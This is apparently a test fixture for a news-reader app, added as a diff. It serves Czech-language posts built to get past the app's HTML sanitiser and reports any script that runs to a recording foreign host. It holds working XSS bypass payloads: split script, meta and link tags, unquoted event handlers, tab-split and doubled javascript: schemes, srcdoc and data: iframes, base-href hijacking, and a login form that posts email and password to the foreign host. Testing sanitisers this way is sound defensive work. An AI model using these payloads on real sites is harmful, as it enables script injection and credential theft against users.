@@ -1,0 +1,117 @@
+// Articles written the way an attacker would write them, served as posts of the sample website:
+// each trick here gets through the app's rewriting of article HTML (split tags, unquoted handlers,
+// character references inside the script scheme). Every script in them reports to the app window
+// ("hostile:" and the case's name) and beacons to the foreign host, so a test sees any that runs.
+// The foreign host is a separate origin that records every request it gets.
+
+const { Buffer } = require("node:buffer");
+
+const FIRST_ID = 9101;
+
+function sentinel(name, foreign) {
+  return `parent.postMessage('hostile:${name}','*');top.postMessage('hostile:${name}','*');(new Image).src='${foreign}/ran/${name}'`;
+}
+
+// Inside unquoted attribute values: no spaces, no quotes of the other kind.
+function handler(name) {
+  return `parent.postMessage('hostile:${name}','*')`;
+}
+
+function base64(text) {
+  return Buffer.from(text, "utf8").toString("base64");
+}
+
+function scriptCorpus(site, foreign) {
+  return [
+    `<p>Úvod článku, který se tváří jako běžná lekce.</p>`,
+    `<scr<script></script>ipt>${sentinel("split-script", foreign)};fetch('${foreign}/fetch');navigator.sendBeacon&&navigator.sendBeacon('${foreign}/beacon','x')</script>`,
+    `<scr<script></script>ipt>window.open('${foreign}/window-open')</script>`,
+    `<scr<script></script>ipt src="${foreign}/external.js"></script>`,
+    `<img src=x alt="" onerror=${handler("onerror")}>`,
+    `<svg/onload=${handler("svg-onload")}><circle r="4"></circle></svg>`,
+    `<details open ontoggle=${handler("ontoggle")}><summary>Podrobnosti</summary><p>Skrytý text.</p></details>`,
+    `<iframe title="prázdný rámec" onload=${handler("iframe-onload")}></iframe>`,
+    `<body onload=${handler("body-onload")}>`,
+    `<input aria-label="pole" autofocus onfocus=${handler("autofocus")}>`,
+    `<iframe title="vložený dokument" srcdoc="<img src=x onerror=parent.parent.postMessage('hostile:srcdoc','*')>"></iframe>`,
+    `<iframe title="datový rámec" src="data:text/html;base64,${base64(`<script>parent.parent.postMessage('hostile:data-frame','*')</script>`)}"></iframe>`,
+    `<iframe title="rámec bez https" src="${foreign}/plain-frame"></iframe>`,
+    `<me<meta>ta http-equiv=refresh content="0;url=${foreign}/refresh">`,
+    `<base href="${foreign}/base/"><img alt="" src="base-probe.png">`,
+    `<li<link>nk rel="prefetch" href="${foreign}/prefetch"><li<link>nk rel="preload" as="fetch" href="${foreign}/preload"><li<link>nk rel="import" href="${foreign}/import">`,
+    `<h3>Přihlášení členů</h3>`,
+    `<form action="${foreign}/login" method="post"><label>E-mail <input name="email" type="email"></label>` +
+      `<label>Heslo <input name="password" type="password"></label>` +
+      `<button type="submit">Přihlásit</button>` +
+      `<button type="submit" formaction="${foreign}/formaction">Přihlásit jinam</button></form>`,
+    `<p>Konec článku.</p>`,
+    `<object data="${foreign}/object" type="text/html" width="10" height="10">`,
+    // Left open: everything after it is this script's text (a parser never runs a script cut off by
+    // the end of the document, but one placed after it in the page is swallowed).
+    `<script>${sentinel("unclosed-script", foreign)}//`,
+  ].join("\n");
+}
+
+function linkCorpus(site, foreign) {
+  return [
+    `<p>Odkazy v článku:</p>`,
+    `<p><a id="web-link" href="${site}/golfova-akademie/" rel="opener">Golfová akademie</a></p>`,
+    `<p><a id="top-link" href="${site}/golfovaskola/" target="_top">Golfová škola</a></p>`,
+    `<p><a id="split-scheme" href="javajavascript:script:${handler("split-scheme-link")}">Rozdělené schéma</a></p>`,
+    `<p><a id="tab-scheme" href="java&#9;script:${handler("tab-scheme-link")}">Schéma s tabulátorem</a></p>`,
+    `<p><a id="data-link" href="data:text/html;base64,${base64("<p>data</p>")}">Datová adresa</a></p>`,
+    `<p><a id="place-link" href="#konec">Na konec článku</a></p>`,
+    `<p><a id="ping-link" href="${foreign}/pinged-page" ping="${foreign}/ping" target="_self">Odkaz s pingem</a></p>`,
+    `<p id="konec">Konec článku.</p>`,
+  ].join("\n");
+}
+
+function flashCorpus() {
+  return `<p>Starý přehrávač.</p><object data="https://media.example.test/swing.swf"><embed src="https://media.example.test/swing.swf"></object>`;
+}
+
+function record(id, slug, title, html, link) {
+  return {
+    id,
+    date: "2024-05-01T10:00:00",
+    slug,
+    status: "publish",
+    type: "post",
+    link,
+    title: { rendered: title },
+    content: { rendered: html, protected: false },
+    excerpt: { rendered: "<p>Ukázka.</p>", protected: false },
+    categories: [60],
+    tags: [],
+  };
+}
+
+/** The hostile posts for a site and foreign origin; none of them is in any list the app shows. */
+function hostilePosts({ site, foreign }) {
+  return [
+    record(FIRST_ID, "zakerne-skripty", "Zákeřné skripty", scriptCorpus(site, foreign), `${site}/zakerne-skripty/`),
+    record(FIRST_ID + 1, "zakerne-odkazy", "Zákeřné odkazy", linkCorpus(site, foreign), `${site}/zakerne-odkazy/`),
+    record(FIRST_ID + 2, "zakerny-flash", "Zákeřný Flash", flashCorpus(), `javascript:${handler("flash-link")}`),
+  ];
+}
+
+const HOSTILE_IDS = { scripts: FIRST_ID, links: FIRST_ID + 1, flash: FIRST_ID + 2 };
+
+/** The answer of "/posts/<id>" for a hostile post, or null for any other route. */
+function hostileAnswer(routePath, origins) {
+  const single = /^\/posts\/(\d+)\/?$/.exec(routePath);
+  if (!single) return null;
+  const post = hostilePosts(origins).find((candidate) => candidate.id === Number(single[1]));
+  if (!post) return null;
+  return { status: 200, headers: { "Content-Type": "application/json; charset=UTF-8" }, text: JSON.stringify(post) };
+}
+
+/** The foreign host: a page for anything, so that whatever reaches it would work. */
+function createForeignHandler() {
+  return (req, url, body, res) => {
+    res.writeHead(200, { "Content-Type": "text/html; charset=UTF-8", "Access-Control-Allow-Origin": "*" });
+    res.end(`<!doctype html><title>Cizí stránka</title><h1>Cizí stránka</h1>`);
+  };
+}
+
+module.exports = { HOSTILE_IDS, hostilePosts, hostileAnswer, createForeignHandler };
